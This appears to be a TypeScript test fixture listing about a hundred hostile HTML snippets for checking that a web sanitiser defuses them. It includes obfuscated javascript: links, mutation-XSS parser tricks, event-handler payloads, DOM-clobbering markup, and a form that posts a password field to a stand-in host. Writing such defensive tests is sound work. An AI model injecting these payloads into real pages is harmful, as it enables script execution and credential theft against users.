// Markup that tries to run code or reach out when drawn; the sanitiser must defuse every line.

/** An outside host: nothing the app draws may make the browser ask it for anything. */
export const OUTSIDE_HOST = 'evil.example'

export interface HostileEntry {
  html: string
  /** Harmless text of the line that must still show once drawn. */
  keeps?: string
  /**
   * An outside web address the line names for a picture or a video: kept by the sanitiser (media
   * may be any http(s) address) and refused by the page's policy, which names the hosts the page
   * may load media from. The walk expects exactly that refusal, and no request to it.
   */
  media?: string
}

const outside = (name: string) => `https://${OUTSIDE_HOST}/${name}`

export const hostileCorpus: HostileEntry[] = [
  { html: '<script>window.__pwned = 1</script><p>正文</p>', keeps: '正文' },
  { html: '<img src="x" onerror="window.__pwned = 1">' },
  { html: '<img src=x onerror=window.__pwned=1//>' },
  { html: '<IMG SRC="javascript:window.__pwned=1">' },
  { html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">' },
  { html: '<a href="javascript:window.__pwned=1">点我</a>', keeps: '点我' },
  { html: '<a href=" JaVaScRiPt:window.__pwned=1">点我</a>', keeps: '点我' },
  { html: '<a href="jav&#x09;ascript:window.__pwned=1">点我</a>', keeps: '点我' },
  { html: '<a href="data:text/html,<script>window.__pwned=1</script>">点我</a>', keeps: '点我' },
  { html: '<a href="vbscript:msgbox(1)">点我</a>', keeps: '点我' },
  { html: '<iframe src="https://example.com"></iframe>' },
  { html: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>' },
  { html: '<svg onload="window.__pwned=1"><circle r="5"/></svg>' },
  { html: '<svg><script>window.__pwned=1</script></svg>' },
  { html: '<svg><a xlink:href="javascript:window.__pwned=1"><text>x</text></a></svg>' },
  { html: '<svg><animate onbegin="window.__pwned=1" attributeName="x" dur="1s"/></svg>' },
  { html: '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>' },
  { html: '<object data="javascript:window.__pwned=1"></object>' },
  { html: '<embed src="javascript:window.__pwned=1">' },
  { html: '<form action="javascript:window.__pwned=1"><button>提交</button></form>', keeps: '提交' },
  { html: '<input autofocus onfocus="window.__pwned=1">' },
  { html: '<details open ontoggle="window.__pwned=1">x</details>' },
  { html: '<body onload="window.__pwned=1">' },
  { html: '<div onclick="window.__pwned=1" onmouseover="window.__pwned=1">悬停</div>', keeps: '悬停' },
  { html: '<div style="background:url(javascript:window.__pwned=1)">背景</div>', keeps: '背景' },
  { html: '<div style="width: expression(window.__pwned=1)">x</div>' },
  { html: '<style>@import "https://example.com/x.css"; body{display:none}</style>' },
  { html: '<link rel="stylesheet" href="https://example.com/x.css">' },
  { html: '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">' },
  { html: '<base href="javascript:/">' },
  { html: '<video src="x" onerror="window.__pwned=1"></video>' },
  { html: '<video poster="javascript:window.__pwned=1" src="data:video/mp4;base64,AAAA"></video>' },
  { html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">' },
  { html: '<template><img src=x onerror=window.__pwned=1></template>' },
  { html: '<p>正常<b>粗体</b></p><img src="https://cdn.example.com/a.png" alt="图">', keeps: '正常粗体', media: 'https://cdn.example.com/a.png' },

  // The scheme written so that a plain text match misses it.
  { html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">实体</a>', keeps: '实体' },
  { html: '<a href="&#x6A;avascript&colon;window.__pwned=1">十六进制</a>', keeps: '十六进制' },
  { html: '<a href="java\nscript:window.__pwned=1">换行</a>', keeps: '换行' },
  { html: '<a href="java\tscript:window.__pwned=1">制表</a>', keeps: '制表' },
  { html: '<a href="java&#10;script:window.__pwned=1">换行实体</a>', keeps: '换行实体' },
  { html: '<a href="\x01javascript:window.__pwned=1">控制符</a>', keeps: '控制符' },
  { html: '<a href="JAVASCRIPT:window.__pwned=1">大写</a>', keeps: '大写' },
  { html: '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+">数据</a>', keeps: '数据' },
  { html: '<a href="VBScript:msgbox(1)">脚本</a>', keeps: '脚本' },
  { html: '<img src="jAvAsCrIpT:window.__pwned=1">' },
  { html: '<img src="data:text/html,<script>window.__pwned=1</script>">' },

  // Markup the sanitiser reads one way and the page another.
  { html: '<svg><style><img src=x onerror=window.__pwned=1></style></svg>' },
  { html: '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=window.__pwned=1 src=1>">' },
  { html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=1>' },
  { html: '<svg></p><style><a title="</style><img src onerror=window.__pwned=1>">' },
  { html: '<!--<img src=x onerror=window.__pwned=1>-->注释后', keeps: '注释后' },
  { html: '<!--><img src=x onerror=window.__pwned=1>-->' },
  { html: '<![CDATA[<img src=x onerror=window.__pwned=1>]]>' },
  { html: '<svg><![CDATA[><img src=x onerror=window.__pwned=1>]]></svg>' },
  { html: '<xmp><img src=x onerror=window.__pwned=1></xmp>' },
  { html: '<textarea><img src=x onerror=window.__pwned=1></textarea>' },
  { html: '<title><img src=x onerror=window.__pwned=1></title>' },
  { html: '<p>未闭合<b>粗体<img src=x onerror=window.__pwned=1', keeps: '未闭合粗体' },
  { html: '<img src=x onerror=window.__pwned=1' },
  { html: '<p title=a onmouseover=window.__pwned=1 >无引号</p>', keeps: '无引号' },
  { html: "<p title='a' onclick='window.__pwned=1'>单引号</p>", keeps: '单引号' },
  { html: '<img/src=x/onerror=window.__pwned=1>' },
  { html: '<img src=x onerror\n=window.__pwned=1>' },

  // Handlers in every case and on every element.
  { html: '<p OnClIcK="window.__pwned=1">大小写</p>', keeps: '大小写' },
  { html: '<img src=x ONERROR="window.__pwned=1">' },
  { html: '<BODY ONLOAD="window.__pwned=1">' },
  { html: '<div onpointerover="window.__pwned=1" onanimationstart="window.__pwned=1" style="animation:x 1s">动画</div>', keeps: '动画' },
  { html: '<marquee onstart="window.__pwned=1">滚动</marquee>', keeps: '滚动' },
  { html: '<video><source onerror="window.__pwned=1"></video>' },
  { html: '<audio src=x onerror="window.__pwned=1"></audio>' },
  { html: '<select autofocus onfocus="window.__pwned=1"><option>选项</option></select>' },

  // Frames, plug-ins, forms and page settings.
  { html: '<iframe src="javascript:window.__pwned=1"></iframe>' },
  { html: `<iframe srcdoc="&lt;img src=x onerror=parent.__pwned=1&gt;" src="${outside('frame')}"></iframe>` },
  { html: `<object data="${outside('movie.swf')}" type="application/x-shockwave-flash"></object>` },
  { html: `<embed src="${outside('movie.swf')}">` },
  { html: `<form action="${outside('steal')}" method="post"><input name="password"><button formaction="javascript:window.__pwned=1">发送</button></form>`, keeps: '发送' },
  { html: `<meta http-equiv="refresh" content="0;url=${outside('away')}">` },
  { html: `<base href="${outside('')}"><a href="/x">基址</a>`, keeps: '基址' },
  { html: '<isindex action="javascript:window.__pwned=1" type=image>' },

  // Styles that fetch from outside.
  { html: `<style>@import url(${outside('x.css')});</style>` },
  { html: `<style>p{background:url(${outside('bg.png')})}</style><p>样式</p>`, keeps: '样式' },
  { html: `<p style="background-image:url('${outside('bg.png')}')">内联样式</p>`, keeps: '内联样式' },
  { html: `<p style="background:u\\72l(${outside('bg.png')})">转义样式</p>`, keeps: '转义样式' },
  { html: `<link rel="stylesheet" href="${outside('x.css')}">` },
  { html: `<link rel="prefetch" href="${outside('x')}">` },
  { html: `<svg><image href="${outside('p.png')}"/></svg>` },

  // Pictures and media from outside, written every way a page could ask for them.
  { html: `<img srcset="${outside('a.png')} 1x, ${outside('b.png')} 2x">` },
  { html: `<picture><source srcset="${outside('a.webp')}"><img src="/static/logo.png"></picture>` },
  { html: `<img src="/static/logo.png" srcset="${outside('c.png')} 2x" alt="图">` },
  { html: `<img src="${outside('p.png')}">图注`, keeps: '图注', media: outside('p.png') },
  { html: `<img src="//${OUTSIDE_HOST}/q.png">`, media: `//${OUTSIDE_HOST}/q.png` },
  { html: `<video poster="${outside('poster.png')}"></video>`, media: outside('poster.png') },
  { html: `<video><source src="${outside('v.mp4')}"></video>`, media: outside('v.mp4') },
  { html: `<audio src="${outside('a.mp3')}" autoplay></audio>` },
  { html: `<table background="${outside('t.png')}"><tr><td background="${outside('t.png')}">表格</td></tr></table>`, keeps: '表格' },
  { html: `<input type="image" src="${outside('i.png')}">` },

  // Page globals shadowed by named elements.
  { html: '<img id="location" name="cookie"><form name="cookie"><input name="location"></form><a id="__pwned" name="__pwned" href="#">遮蔽</a>', keeps: '遮蔽' },
  { html: '<form id="body"><input name="parentNode"></form><img name="getElementById">' },
]

/** The markup alone, for walks that only need the lines. */
export const hostileHtml: string[] = hostileCorpus.map((entry) => entry.html)
